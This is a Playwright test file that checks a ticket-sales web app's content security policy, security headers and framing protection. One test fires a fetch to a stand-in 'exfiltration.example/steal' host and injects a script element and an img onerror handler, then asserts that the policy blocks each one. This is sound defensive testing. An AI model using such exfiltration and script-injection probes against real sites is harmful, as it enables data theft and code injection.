/*
 * Checks the content security policy the app is served with: as response headers and meta tag,
 * during a whole sale, against a foreign request and injected script, and inside another page's
 * frame. Where violations matter, the recorder is installed before the first navigation and read
 * back once the actions are done, so a test can demand either an empty list or certain directives.
 */
import { Page } from '@playwright/test';
import { expect, setServerClock, signIn, test } from './fixtures';
import { sellTicket } from './sale';

/** Records every Content-Security-Policy violation of the page, from its very start. */
async function watchViolations(page: Page): Promise<() => Promise<string[]>> {
  // An init script runs in each new document ahead of the page's own scripts, so violations during
  // loading are caught too. A full navigation starts a fresh list, which means the reader sees the
  // current document only.
  await page.addInitScript(() => {
    const seen: string[] = [];
    (window as unknown as { __violations: string[] }).__violations = seen;
    document.addEventListener('securitypolicyviolation', (event) =>
      seen.push(`${event.effectiveDirective} ${event.blockedURI}`),
    );
  });
  return () => page.evaluate(() => (window as unknown as { __violations: string[] }).__violations);
}

test('the served app carries the security headers and a policy for its own API', async ({
  page,
  baseURL,
}) => {
  const origin = new URL(baseURL!).origin;
  const response = await page.goto('/login');
  const headers = response!.headers();
  expect(headers['content-security-policy']).toContain("script-src 'self'");
  // This accepts further sources after the origin, while the meta check below ends in a semicolon
  // and so wants the origin to close the directive.
  expect(headers['content-security-policy']).toContain(`connect-src 'self' ${origin}`);
  expect(headers['content-security-policy']).toContain("frame-ancestors 'none'");
  expect(headers['x-content-type-options']).toBe('nosniff');
  expect(headers['referrer-policy']).toBe('no-referrer');
  expect(headers['x-frame-options']).toBe('DENY');
  const meta = await page
    .locator('meta[http-equiv="Content-Security-Policy"]')
    .getAttribute('content');
  expect(meta).toContain("script-src 'self'");
  expect(meta).toContain(`connect-src 'self' ${origin};`);
});

test('a whole sale runs without breaking the policy', async ({ page, dealer }) => {
  const violations = await watchViolations(page);
  // At 14:34 the 21:40 draw is still open, which sellTicket needs.
  await setServerClock(page, '2027-03-01 14:34:00');
  await signIn(page, dealer);
  await sellTicket(page, dealer);
  expect(await violations()).toEqual([]);
});

test('the page can neither reach another origin nor run injected script', async ({ page }) => {
  const violations = await watchViolations(page);
  await page.goto('/login');
  await expect(page.getByPlaceholder('Login')).toBeVisible();
  const outcome = await page.evaluate(async () => {
    // A blocked fetch rejects; turning both results into words lets the evaluation go on to the
    // script probes.
    const fetched = await fetch('https://exfiltration.example/steal').then(
      () => 'sent',
      () => 'blocked',
    );
    const script = document.createElement('script');
    script.textContent = 'window.__ran = 1';
    document.body.append(script);
    // An onerror attribute is an inline handler, reported as script-src-attr, while the script
    // element above falls under script-src-elem.
    const image = document.createElement('img');
    image.setAttribute('src', 'x');
    image.setAttribute('onerror', 'window.__ran = 1');
    document.body.append(image);
    // The image fails asynchronously, so its handler gets 100 ms to run if it were allowed to.
    await new Promise((done) => setTimeout(done, 100));
    return { fetched, ran: (window as unknown as { __ran?: number }).__ran ?? null };
  });
  expect(outcome).toEqual({ fetched: 'blocked', ran: null });
  expect((await violations()).map((v) => v.split(' ')[0])).toEqual(
    expect.arrayContaining(['connect-src', 'script-src-elem', 'script-src-attr']),
  );
});

test('the app cannot be framed by another page', async ({ page, baseURL }) => {
  // One route plays both roles: the outer page with two frames, and "/plain", a bare app-root sent
  // without a policy as the control.
  await page.route('https://framer.example/**', (route) =>
    route.fulfill({
      contentType: 'text/html',
      body: route.request().url().endsWith('/plain')
        ? '<app-root></app-root>'
        : `<iframe src="${baseURL}/login"></iframe><iframe src="/plain"></iframe>`,
    }),
  );
  // The page's load waits for both frames.
  await page.goto('https://framer.example/');
  // Frames come in the order they were attached, matching the order of the iframes in the body.
  const [app, plain] = page.mainFrame().childFrames();
  const hasApp = (frame: typeof app) =>
    frame.evaluate(() => document.querySelector('app-root') !== null).catch(() => false);
  // A page without the policy does load in a frame; the app does not.
  expect(await hasApp(plain)).toBe(true);
  expect(await hasApp(app)).toBe(false);
});
